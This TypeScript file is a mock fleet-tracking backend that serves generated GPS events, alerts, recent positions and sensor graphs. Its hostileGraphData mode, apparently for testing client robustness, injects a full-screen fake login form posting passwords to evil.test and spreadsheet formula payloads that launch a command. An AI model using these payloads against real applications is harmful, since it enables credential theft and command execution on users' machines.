import { fail, ok } from '../envelope.ts';
import type { JsonResult, ParsedRequest, Router } from '../router.ts';
import { formatServiceTime, mulberry32, type Asset, type Fleet } from '../seed.ts';
import { fleetOf, type BackendState } from '../state.ts';
import { ASSET_SENSORS } from './asset_detail.ts';
import { detailFields } from './notifications.ts';

// Dated rows and sensor histories are drawn from (asset, day), never from the clock, so any day the app
// asks for (its own "today" included) has the same rows on every run.

const DAY_MS = 86_400_000;
const EPOCH_DAY = Date.UTC(2000, 0, 1);
/** The most days one request covers; a longer range is cut, so a request stays small. */
export const MAX_RANGE_DAYS = 31;
/** The sensor history is sampled this often. */
export const GRAPH_STEP_MINUTES = 5;
export const MAX_GRAPH_DAYS = 7;

type ListKind = 'event' | 'alert' | 'samples';

const KIND_TEXTS: Record<ListKind, readonly string[]> = {
  event: [
    'Encendido',
    'Apagado',
    'Exceso de velocidad',
    'Entrada a geocerca',
    'Salida de geocerca',
    'Ralentí',
  ],
  alert: ['Exceso de velocidad', 'Botón de pánico', 'Desconexión de batería', 'Temperatura de carga > 8 °C'],
  samples: ['Reporte por tiempo', 'Reporte por distancia', 'Cambio de rumbo'],
};
const ROWS_PER_DAY: Record<ListKind, number> = { event: 6, alert: 3, samples: 8 };
const BUS_TEXTS = ['Viaje iniciado tarde', 'Desvío de ruta', 'Parada omitida'];

export interface DatedRow {
  id: string;
  iddatogps: string;
  desc: string;
  lat: string;
  lon: string;
  fecha: string;
  imei: string;
  idvehiculo: string;
  multimedia: string;
}

const DATE = /^(\d{4})-(\d{2})-(\d{2})$/;

/** Days since 2000-01-01 of a "yyyy-MM-dd" text, or null when it is no such date. */
export function dayNumber(text: string | undefined): number | null {
  const match = DATE.exec(text ?? '');
  if (!match) return null;
  const ms = Date.UTC(Number(match[1]), Number(match[2]) - 1, Number(match[3]));
  if (formatServiceTime(ms).slice(0, 10) !== text) return null;
  return Math.round((ms - EPOCH_DAY) / DAY_MS);
}

function hash(...parts: number[]): number {
  let h = 0x811c9dc5;
  for (const part of parts) h = Math.imul(h ^ (part >>> 0), 0x01000193) >>> 0;
  return h;
}

function assetIndex(asset: Asset | null): number {
  return asset === null ? 0 : asset.id;
}

/** The rows of one kind of one device (or of the bus module, imei "0") on one day, in time order. */
export function rowsOfDay(fleet: Fleet, kind: ListKind, asset: Asset | null, day: number): DatedRow[] {
  const rng = mulberry32(hash(fleet.seed, assetIndex(asset), day, kind.length));
  const count = ROWS_PER_DAY[kind];
  const texts = asset === null ? BUS_TEXTS : KIND_TEXTS[kind];
  const times = Array.from({ length: count }, () => Math.floor(rng() * DAY_MS)).sort((a, b) => a - b);
  return times.map((offset, k) => {
    const lat = (asset?.lat ?? 40.4168) + (rng() - 0.5) * 0.02;
    const lng = (asset?.lng ?? -3.7038) + (rng() - 0.5) * 0.02;
    return {
      id: String(day * 100 + k),
      iddatogps: String(hash(day, k, assetIndex(asset)) % 9_000_000),
      desc: texts[Math.floor(rng() * texts.length)] ?? '',
      lat: lat.toFixed(6),
      lon: lng.toFixed(6),
      fecha: formatServiceTime(EPOCH_DAY + day * DAY_MS + offset),
      imei: asset?.imei ?? '0',
      idvehiculo: String(asset?.id ?? 0),
      multimedia: k % 3 === 1 ? '1' : '0',
    };
  });
}

function assetByImei(fleet: Fleet, imei: string): Asset | undefined {
  return fleet.assets.find((a) => a.imei === imei);
}

/** The device a request names: the bus module for "0", null for none the fleet knows. */
function deviceOf(fleet: Fleet, kind: ListKind, imei: string): { asset: Asset | null } | null {
  if (imei === '0' && kind === 'alert') return { asset: null };
  const asset = assetByImei(fleet, imei);
  return asset ? { asset } : null;
}

function listAnswer(fleet: Fleet, kind: ListKind, req: ParsedRequest): JsonResult {
  const first = dayNumber(req.query.from);
  const last = dayNumber(req.query.to);
  if (first === null || last === null) return fail('Fechas no válidas');
  const device = deviceOf(fleet, kind, req.query.imei ?? '');
  const listdata: DatedRow[] = [];
  if (device) {
    for (let day = first; day <= Math.min(last, first + MAX_RANGE_DAYS - 1); day++)
      listdata.push(...rowsOfDay(fleet, kind, device.asset, day));
  }
  return ok({ listdata });
}

function detailAnswer(fleet: Fleet, kind: ListKind, req: ParsedRequest): JsonResult {
  const id = Number(req.query.id ?? '');
  const device = deviceOf(fleet, kind, req.query.imei ?? '');
  if (!Number.isSafeInteger(id) || id < 0 || !device) return fail('Registro no encontrado');
  const row = rowsOfDay(fleet, kind, device.asset, Math.floor(id / 100))[id % 100];
  if (!row) return fail('Registro no encontrado');
  // The row as the list had it, and what the notification detail shows of it.
  const shown = detailFields(req, {
    nombre: row.desc,
    mensaje: kind === 'alert' ? row.desc : '',
    date: row.fecha,
    asset: device.asset ?? undefined,
    lat: Number(row.lat),
    lon: Number(row.lon),
    idDatoGps: row.iddatogps,
    media: row.multimedia === '1' ? 'all' : 'none',
    seed: id,
  });
  return ok({ ...shown, ...row, nombre: device.asset?.name ?? 'Trelvo' });
}

/** The latest records of an asset, newest first, as the recent-positions screen reads them. */
export function lastSamples(fleet: Fleet, idvehicle: string) {
  const asset = fleet.assets.find((a) => String(a.id) === idvehicle);
  if (!asset) return [];
  const colours = ['#1E88E5', '#43A047', '', 'FB8C00'];
  return [...(fleet.routes[asset.id] ?? [])].reverse().map((point, i) => {
    const [fecha = '', hora = ''] = point.date.split(' ');
    return {
      id: String(asset.id * 1000 + i),
      timeStamp: String(Math.floor(Date.parse(`${point.date}Z`) / 1000)),
      fecha,
      hora,
      latitud: String(point.lat),
      longitud: String(point.lng),
      odometro: String(120_000 + asset.id * 7 - i * 3),
      senal: String(20 + ((asset.id + i) % 11)),
      satelites: String(6 + ((asset.id + i) % 7)),
      velocidad: String(point.speed),
      tipoDato: i === 0 ? 'Último reporte' : 'Reporte por tiempo',
      buffered: i % 4 === 3 ? '1' : '0',
      direccion: `Madrid, punto ${i + 1} del recorrido de ${asset.name}`,
      DatosExtras: { rumbo: point.heading },
      combustible: String(40 + ((asset.id * 3 + i) % 50)),
      combustible2: '0',
      inputs: asset.ignition ? '1000' : '0000',
      bateria_gps: '4.1',
      bateria_veh: '12.6',
      fecha_hora_insert: point.date,
      bgcolor: colours[i % colours.length] ?? '',
    };
  });
}

/** The sensors the history of every asset holds: the detail's sensors, in its order, as the legend and series. */
export const GRAPH_SENSORS = ASSET_SENSORS.map((s) => ({
  name: s.nombre,
  idx: s.idx,
  tipo: s.tipo,
  color: s.color === '' ? '#8E24AA' : `#${s.color}`,
}));

/** The sensor history of an asset over whole days: a point every few minutes, per sensor. */
export function graphData(fleet: Fleet, asset: Asset, first: number, last: number) {
  const labels: string[] = [];
  const values: number[][] = GRAPH_SENSORS.map(() => []);
  const days = Math.max(0, Math.min(last, first + MAX_GRAPH_DAYS - 1) - first + 1);
  for (let d = 0; d < days; d++) {
    const day = first + d;
    const rng = mulberry32(hash(fleet.seed, asset.id, day, 7));
    let engine = 20 + rng() * 3;
    for (let minute = 0; minute < 1440; minute += GRAPH_STEP_MINUTES) {
      labels.push(formatServiceTime(EPOCH_DAY + day * DAY_MS + minute * 60_000).slice(0, 16));
      const driving = minute >= 420 && minute < 1200 && rng() > 0.1;
      // The engine warms up while driving and cools down while stopped.
      engine += driving ? (90 - engine) * 0.2 : (21 - engine) * 0.05;
      const sample: Record<(typeof GRAPH_SENSORS)[number]['idx'], number> = {
        velocidad: driving ? Math.round(20 + rng() * 70) : 0,
        temperatura: Math.round((engine + rng()) * 10) / 10,
        ignicion: driving ? 100 : 0,
        puerta: !driving && rng() > 0.97 ? 1 : 0,
      };
      GRAPH_SENSORS.forEach((s, i) => values[i]!.push(sample[s.idx]));
    }
  }
  const names = GRAPH_SENSORS.map((s) => s.name);
  return {
    grid: "{left: '3%', right: '4%', bottom: '18%', containLabel: true}",
    title: { text: '', left: 'center' },
    legend: { data: names, formatter: "'{name}'" },
    xaxis: { type: 'category', boundaryGap: false, data: labels },
    yaxis: "{type: 'value', splitLine: {show: true}}",
    tooltip: "axisPointer: {type: 'cross', label: {backgroundColor: '#6a7985'}}",
    series: GRAPH_SENSORS.map((s, i) => ({
      name: s.name,
      type: 'line',
      showSymbol: false,
      color: s.color,
      idx: s.idx,
      tipo: s.tipo,
      data: values[i],
    })),
    sensors: GRAPH_SENSORS.map((s, i) => ({ n: s.name, i: String(values[i]!.at(-1) ?? '') })),
  };
}

export const GRAPHS_PATH = 'mevrano/asset/getDataGraphs';

/** Texts a spreadsheet would run as formulas, and a negative number that must stay one. */
export const CSV_FORMULAS = [
  "=cmd|' /C calc'!A0",
  "@SUM(1+1)*cmd|' /C calc'!A0",
  '+1+1',
  '-2+3',
  '\t=1+1',
  '-12.5',
];

/**
 * The history as a hostile backend sends it: a tooltip whose formatter draws a full-screen sign-in form
 * that posts elsewhere, a y axis with a function, a series of a kind the chart does not draw, and
 * spreadsheet formulas as the last sensor's first values.
 */
export function hostileGraphData(data: ReturnType<typeof graphData>) {
  const form =
    '<form action="http://evil.test/steal" method="post"><h1>Sesión caducada</h1>' +
    '<input name="user"><input type="password" name="password" placeholder="Contraseña">' +
    '<button>Entrar</button></form>';
  const last = data.series.length - 1;
  return {
    ...data,
    yaxis: "{type: 'value', axisLabel: {formatter: function (v) { return v + ' u' }}}",
    tooltip:
      `${data.tooltip}, formatter: '${form}', enterable: true, alwaysShowContent: true, ` +
      "extraCssText: 'position: fixed; inset: 0; width: 100vw; height: 100vh; z-index: 99999'",
    series: [
      ...data.series.map((s, i) =>
        i === last ? { ...s, data: [...CSV_FORMULAS, ...(s.data ?? []).slice(CSV_FORMULAS.length)] } : s,
      ),
      { name: 'Reparto', type: 'pie', data: [1, 2, 3] },
    ],
  };
}

export function registerAssetHistoryRoutes(router: Router, state: BackendState): void {
  // The signed-in account's fleet, or null for a request without a valid session.
  const fleetFor = (req: ParsedRequest) => {
    const user = state.sessions.userForToken(req.token);
    return user ? fleetOf(state, user) : null;
  };
  const expired = () => fail('Sesión expirada', 401);
  for (const kind of ['event', 'alert', 'samples'] as const) {
    router.route('GET', `mevrano/${kind}/getAll`, (req) => {
      const fleet = fleetFor(req);
      return fleet ? listAnswer(fleet, kind, req) : expired();
    });
    router.route('GET', `mevrano/${kind}/getDetail`, (req) => {
      const fleet = fleetFor(req);
      return fleet ? detailAnswer(fleet, kind, req) : expired();
    });
  }
  // The whole body is the answer here: `code` and `data.vehicles`.
  router.route('GET', 'mevrano/asset/lastsamples', (req) => {
    const fleet = fleetFor(req);
    return fleet ? ok({ vehicles: lastSamples(fleet, req.query.idvehicle ?? '') }) : expired();
  });
  router.route('GET', GRAPHS_PATH, (req) => {
    const fleet = fleetFor(req);
    if (!fleet) return expired();
    const first = dayNumber(req.query.from);
    const last = dayNumber(req.query.to);
    if (first === null || last === null) return fail('Fechas no válidas');
    const asset = assetByImei(fleet, req.query.imei ?? '');
    if (!asset) return fail('Activo no encontrado');
    const data = graphData(fleet, asset, first, last);
    return ok(state.hostilePaths.has(GRAPHS_PATH) ? hostileGraphData(data) : data);
  });
}
